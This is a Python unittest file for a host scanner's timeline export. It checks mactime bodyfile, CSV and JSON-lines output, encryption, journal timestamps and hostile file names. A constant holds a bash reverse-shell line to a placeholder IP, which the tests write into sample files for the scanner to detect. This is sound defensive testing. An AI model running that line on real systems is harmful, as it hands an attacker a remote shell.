"""--timeline: the findings of a scan on the analyst's time line. The demo
tree with planted file times goes through the scanner; Debian's mactime
reads the bodyfile, and the CSV and JSON-lines forms hold the same records;
journal entries stand at the time the journal gives them. Hostile file
names (a bar, a line break, invalid UTF-8) still give one record each that
mactime reads."""
import csv
import io
import json
import os
import shutil
import subprocess
import sys
import time
import unittest

sys.path.insert(0, os.path.dirname(__file__))
from zorvatest import SOURCE, ScanTestCase  # noqa: E402
import test_eventlog  # noqa: E402  (journal files made without journald)

DEMO = os.path.join(SOURCE, "demo", "host")
LOG_PRIVATE = os.path.join(SOURCE, "keys", "log_private.pem")
INTEROP = os.path.join(SOURCE, "tests", "cipher", "interop.sh")
REVSHELL = b"bash -i >& /dev/tcp/203.0.113.9/4444 0>&1\n"

# Planted with touch -d: path below the tree -> modification time (UTC).
PLANTED = {
    "var/www/html/uploads/img.php": "2024-03-01 12:00:00",
    "tmp/linpeas.sh": "2024-03-02 08:30:00",
    "home/alice/bin/backup.pl": "2023-11-20 23:59:59",
}
UTC = {"TZ": "UTC"}


def epoch(text):
    return int(time.mktime(time.strptime(text, "%Y-%m-%d %H:%M:%S")))


def mactime_date(text):
    return time.strftime("%a %b %d %Y %H:%M:%S", time.strptime(text, "%Y-%m-%d %H:%M:%S"))


class Timeline(ScanTestCase):
    def setUp(self):
        super().setUp()
        os.environ["TZ"] = "UTC"
        time.tzset()
        if not shutil.which("mactime"):
            self.fail("mactime is missing: scripts/install-deps.sh installs sleuthkit")
        self.tree = os.path.join(self.tmp, "host")
        shutil.copytree(DEMO, self.tree, symlinks=True)
        for rel, when in PLANTED.items():
            subprocess.run(["touch", "-m", "-d", when + " UTC", os.path.join(self.tree, rel)], check=True)

    def scan_timeline(self, name, *extra, tree=None):
        out = os.path.join(self.tmp, name)
        r = self.scan("--nodoublecheck", "-a", "FileScan", "-p", tree or self.tree, "--json-file",
                      "--timeline", out, *extra, env=UTC)
        self.assertEqual(r.returncode, 0, r.stdout[-3000:] + r.stderr[-3000:])
        self.assertIn(b"Timeline file written: " + out.encode(), r.stdout)
        return out

    def file_findings(self):
        """The reported files of the JSON log: path -> (level, score)."""
        found = {}
        with open(self.log, encoding="utf-8") as f:
            for line in f:
                e = json.loads(line)
                if e.get("module") == "Filescan" and e.get("level") in ("Notice", "Warning", "Alert") and "file" in e:
                    found[e["file"]] = (e["level"], int(e["score"]))
        return found

    def mactime(self, body):
        r = subprocess.run(["mactime", "-b", body, "-d"], capture_output=True, env=dict(os.environ, **UTC),
                           timeout=120)
        self.assertEqual(r.returncode, 0, r.stderr)
        rows = list(csv.reader(io.StringIO(r.stdout.decode("utf-8", "replace"))))
        self.assertEqual(rows[0], ["Date", "Size", "Type", "Mode", "UID", "GID", "Meta", "File Name"])
        return rows[1:]

    def test_mactime_shows_planted_files_at_their_times_with_their_level(self):
        body = self.scan_timeline("scan.body")
        findings = self.file_findings()
        rows = self.mactime(body)
        for rel, when in PLANTED.items():
            path = os.path.join(self.tree, rel)
            self.assertIn(path, findings, rel)
            level, score = findings[path]
            hits = [r for r in rows if r[7].startswith(path + " -- ") and "m" in r[2]]
            self.assertEqual(len(hits), 1, (rel, [r for r in rows if path in r[7]]))
            self.assertEqual(hits[0][0], mactime_date(when))
            self.assertTrue(hits[0][7].startswith(f"{path} -- {level} {score} "), hits[0][7])
        # Every reported file is on the time line, and nothing else.
        with open(body, encoding="utf-8") as f:
            lines = f.read().splitlines()
        names = [l.split("|")[1].split(" -- ")[0] for l in lines if l.split("|")[2] != "0"]
        self.assertEqual(sorted(names), sorted(findings))
        # The demo's logs give entries with their own line times.
        entries = [l for l in lines if l.split("|")[2] == "0"]
        self.assertTrue(any("/var/log/auth.log -- " in l for l in entries), entries)
        for l in entries:
            fields = l.split("|")
            self.assertEqual(len(set(fields[7:11])), 1, l)
            self.assertGreater(int(fields[7]), epoch("2000-01-01 00:00:00"))

    def test_csv_and_jsonl_hold_the_same_records(self):
        bodyfile = self.scan_timeline("scan.body")
        csv_path = self.scan_timeline("scan.timeline.csv", "--timeline-format", "csv")
        jsonl_path = self.scan_timeline("scan.timeline.jsonl", "--timeline-format", "jsonl")
        with open(csv_path, encoding="utf-8", newline="") as f:
            csv_rows = list(csv.DictReader(f))
        with open(jsonl_path, encoding="utf-8") as f:
            json_rows = [json.loads(l) for l in f]
        key = ("time", "kind", "host", "path", "level", "score", "rules", "entry")

        def from_json(j):
            return (j["time"], j["kind"], j["host"], j["path"], j["level"],
                    "" if j["score"] is None else str(j["score"]), "; ".join(j["rules"]), j["entry"])

        as_csv = sorted(tuple(r[k] for k in key) for r in csv_rows)
        self.assertEqual(as_csv, sorted(from_json(j) for j in json_rows))
        # The bodyfile's modification times are the M and log rows.
        with open(bodyfile, encoding="utf-8") as f:
            body = f.read().splitlines()
        mtimes = sorted((time.strftime("%Y-%m-%dT%H:%M:%SZ", time.gmtime(int(l.split("|")[8]))),
                         l.split("|")[1].split(" -- ")[0]) for l in body)
        self.assertEqual(mtimes, sorted((r[0], r[3]) for r in as_csv if r[1] in ("M", "log")))
        planted = os.path.join(self.tree, "var/www/html/uploads/img.php")
        m = [r for r in csv_rows if r["path"] == planted and r["kind"] == "M"]
        self.assertEqual([r["time"] for r in m], ["2024-03-01T12:00:00Z"])
        self.assertIn(m[0]["level"], ("Warning", "Alert"))
        for j in json_rows:
            self.assertEqual(j["datetime"], j["time"])
            self.assertTrue(j["message"].startswith(j["path"] + " -- " + j["level"]))

    def test_hostile_names_each_give_one_record_mactime_reads(self):
        tree = os.path.join(self.tmp.encode(), b"hostile")
        os.makedirs(tree)
        names = [b"bar|in|name.sh", b"new\nline.sh", b"bad\xff\xfe.sh", b"x -- Alert 100|0|0.sh", b"back\\slash.sh"]
        for n in names:
            with open(os.path.join(tree, n), "wb") as f:
                f.write(REVSHELL)
            os.utime(os.path.join(tree, n), (epoch("2024-05-05 05:05:05"),) * 2)
        body = self.scan_timeline("hostile.body", tree=tree.decode("utf-8", "surrogateescape"))
        with open(body, "rb") as f:
            data = f.read()
        lines = data.decode("utf-8").splitlines()  # valid UTF-8 throughout
        self.assertEqual(len(lines), len(names), lines)
        for l in lines:
            self.assertEqual(len(l.split("|")), 11, l)
        prefix = tree.decode() + "/"
        for shown in ("bar\\x7cin\\x7cname.sh", "new\\nline.sh", "bad\\xff\\xfe.sh", "x -- Alert 100\\x7c0\\x7c0.sh",
                      "back\\\\slash.sh"):
            hits = [l for l in lines if l.split("|")[1].startswith(prefix + shown + " -- ")]
            self.assertEqual(len(hits), 1, (shown, lines))
        rows = [r for r in self.mactime(body) if r[0] == "Sun May 05 2024 05:05:05"]
        self.assertEqual(len(rows), len(names), rows)

    def test_existing_file_is_refused_before_anything_is_written(self):
        taken = os.path.join(self.tmp, "taken.body")
        with open(taken, "w") as f:
            f.write("earlier time line\n")
        r = self.scan("--nodoublecheck", "-a", "FileScan", "-p", self.tree, "--timeline", taken)
        self.assertEqual(r.returncode, 2)
        self.assertIn(b"Cannot write the time-line file given with --timeline: " + taken.encode() +
                      b": it exists already", r.stderr)
        with open(taken) as f:
            self.assertEqual(f.read(), "earlier time line\n")
        self.assertFalse(os.path.exists(self.log))
        r = self.scan("--nodoublecheck", "-a", "FileScan", "-p", self.tree, "--timeline",
                      os.path.join(self.tmp, "no-such-folder", "t.body"))
        self.assertEqual(r.returncode, 2)
        self.assertIn(b"no-such-folder/t.body: No such file or directory", r.stderr)
        self.assertFalse(os.path.exists(self.log))
        r = self.scan("--nodoublecheck", "-p", self.tree, "--timeline", os.path.join(self.tmp, "t"),
                      "--timeline-format", "xml")
        self.assertEqual(r.returncode, 2)
        self.assertIn(b'invalid time line format "xml"', r.stderr)
        self.assertFalse(os.path.exists(self.log))

    def test_sealed_with_encrypt_like_the_csv(self):
        out = os.path.join(self.tmp, "sealed.body")
        r = self.scan("--nodoublecheck", "-a", "FileScan", "-p", self.tree, "--timeline", out, "--encrypt")
        self.assertEqual(r.returncode, 0, r.stdout[-2000:])
        self.assertEqual(sorted(os.listdir(self.tmp)), ["host", "scan.csv", "scan.log", "sealed.body"])
        with open(out, "rb") as f:
            self.assertNotIn(b"\n", f.read())
        plain = out + ".plain"
        subprocess.run(["bash", INTEROP, "open", out, LOG_PRIVATE, plain], check=True, timeout=60)
        with open(plain, encoding="utf-8") as f:
            lines = f.read().splitlines()
        self.assertTrue(any("/var/www/html/uploads/img.php -- " in l for l in lines), lines)

    @unittest.skipUnless(test_eventlog.REMOTE, "systemd-journal-remote is not installed")
    def test_journal_entries_at_their_own_times(self):
        journal = os.path.join(self.tmp, "system.journal")
        test_eventlog.make_journal(sorted(test_eventlog.ATTACK, key=lambda e: int(e["__REALTIME_TIMESTAMP"])),
                                   journal)
        out = os.path.join(self.tmp, "journal.csv")
        r = self.scan("--nodoublecheck", "--sigma", "-a", "Eventlog", "--eventlog", journal, "--timeline", out,
                      "--timeline-format", "csv", env=UTC)
        self.assertEqual(r.returncode, 0, r.stdout[-3000:])
        with open(out, encoding="utf-8", newline="") as f:
            rows = list(csv.DictReader(f))
        self.assertTrue(rows)
        for row in rows:
            self.assertEqual((row["kind"], row["path"]), ("log", journal), row)
        # Each entry at the second it was written, whatever its text says.
        by_entry = {row["entry"]: row["time"] for row in rows}
        for element in test_eventlog.EXPECTED.values():
            self.assertIn(element, by_entry)
        sudo = test_eventlog.EXPECTED["Sudo Runs a Program From a Temporary Folder"]
        self.assertEqual(by_entry[sudo], "2025-12-15T07:00:31Z")
        insmod = test_eventlog.EXPECTED["Loading of Kernel Module via Insmod"]
        self.assertEqual(by_entry[insmod], "2025-12-15T07:00:33Z")

    def test_no_timeline_no_change(self):
        r = self.scan("--nodoublecheck", "-a", "FileScan", "-p", self.tree)
        self.assertEqual(r.returncode, 0)
        self.assertNotIn(b"Timeline file", r.stdout)
        self.assertEqual(sorted(os.listdir(self.tmp)), ["host", "scan.csv", "scan.log"])


if __name__ == "__main__":
    unittest.main()
